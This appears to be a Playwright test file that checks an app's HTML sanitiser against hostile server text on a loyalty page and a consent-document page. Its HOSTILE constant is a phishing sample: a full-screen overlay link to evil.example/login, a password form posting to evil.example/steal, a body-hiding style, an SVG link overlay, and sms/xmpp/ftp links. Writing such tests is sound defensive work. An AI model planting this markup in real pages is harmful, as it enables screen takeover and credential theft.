import type { Page, Route } from '@playwright/test';
import { expect, openTestShell, test } from './fixtures';

/*
 * Server texts that try to take over the screen: a link laid over the whole page beside a password
 * field, a drawing, a picture of its own, and links of schemes the app never opens. Whichever page
 * shows them, none of it is drawn, and a tap goes only through the URL launcher's allowed schemes.
 */
const HOSTILE =
  '<p>Условия программы</p>' +
  '<p><a id="probe-cover" href="https://evil.example/login" ' +
  'style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff;display:block">' +
  'Сеанс истёк</a></p>' +
  // Ionic's own page class would do the same without a style of its own.
  '<p><a id="probe-page-class" class="ion-page" href="https://evil.example/page">Продолжить</a></p>' +
  '<form action="https://evil.example/steal"><input type="password" name="password" placeholder="Пароль">' +
  '<button>Войти</button></form>' +
  '<input type="text" name="phone">' +
  '<style>body{display:none}</style>' +
  '<svg width="400" height="900"><a href="https://evil.example/svg"><rect width="400" height="900"/></a></svg>' +
  '<img id="probe-data-picture" src="data:image/png;base64,iVBORw0KGgo=">' +
  '<p><a id="probe-sms" href="sms:+79990000000?body=code">SMS</a></p>' +
  '<p><a id="probe-callto" href="callto:+79990000000">Позвонить</a></p>' +
  '<p><a id="probe-xmpp" href="xmpp:evil@evil.example">XMPP</a></p>' +
  '<p><a id="probe-ftp" href="ftp://evil.example/file">FTP</a></p>' +
  '<p><a id="probe-mail" href="mailto:support@tolv-demo.example">Написать</a></p>';

/** Answers the page's request with the demo API's own reply, `field` replaced by `html`. */
async function serve(page: Page, path: string, field: string, html: string): Promise<void> {
  await page.route(path, async (route: Route) => {
    const reply = await route.fetch();
    const json = (await reply.json()) as Record<string, unknown>;
    await route.fulfill({ response: reply, json: { ...json, [field]: html } });
  });
}

const PAGES = [
  {
    name: 'the growth reserves',
    path: '**/api-app/user/loyalty*',
    field: 'main_text',
    route: '/app/home/loyalty/',
    arg: undefined,
    container: 'loyalty-main-text',
  },
  {
    name: 'a consent document',
    path: '**/api-app/user/agreement/fetch/offerAgreement',
    field: 'value',
    route: '/app/home/policy_new/',
    arg: 'offerAgreement',
    container: 'agreement-document',
  },
] as const;

for (const shown of PAGES) {
  for (const [form, html] of [
    ['as markup', HOSTILE],
    // The server may write its markup as character references: they are decoded before sanitising.
    ['written as references', HOSTILE.replaceAll('<', '&lt;').replaceAll('>', '&gt;')],
  ] as const) {
    test(`${shown.name}: a hostile server text ${form} draws none of its tricks`, async ({ page }) => {
      // Before the start: the profile loads the consent documents with the shell.
      await serve(page, shown.path, shown.field, html);
      await openTestShell(page, 'client');
      // Were a link followed by the page itself, it would leave for nowhere.
      await page.route('https://evil.example/**', (route) => route.abort());
      const origin = new URL(page.url()).origin;
      await page.evaluate(([r, a]) => window.__appPage!.push(r, a), [shown.route, shown.arg] as const);

      const text = page.getByTestId(shown.container);
      await expect(text).toContainText('Условия программы');
      await expect(text.locator('input, button, form, svg, style, [style]')).toHaveCount(0);
      await expect(text.locator('[id="probe-data-picture"]')).not.toHaveAttribute('src', /.+/);
      for (const probe of ['sms', 'callto', 'xmpp', 'ftp']) {
        await expect(text.locator(`[id="probe-${probe}"]`)).not.toHaveAttribute('href', /.+/);
      }

      // The links meant to cover the screen are lines of text inside the page's own text.
      const inside = (await text.boundingBox())!;
      for (const probe of ['cover', 'page-class']) {
        const box = (await text.locator(`[id="probe-${probe}"]`).boundingBox())!;
        expect(box.height, probe).toBeLessThan(100);
        expect(box.y, probe).toBeGreaterThanOrEqual(inside.y);
      }
      const cover = text.locator('[id="probe-cover"]');

      // Taps: a link of a scheme left out does nothing; an allowed one goes to the launcher; the
      // app's page never navigates.
      await text.locator('[id="probe-sms"]').click();
      await cover.click();
      await text.locator('[id="probe-mail"]').click();
      await expect
        .poll(() => page.evaluate(() => window.__tolvTest!.urls.launched()))
        .toEqual(['https://evil.example/login', 'mailto:support@tolv-demo.example']);
      expect(new URL(page.url()).origin).toBe(origin);
      await expect(text).toBeVisible();
    });
  }
}
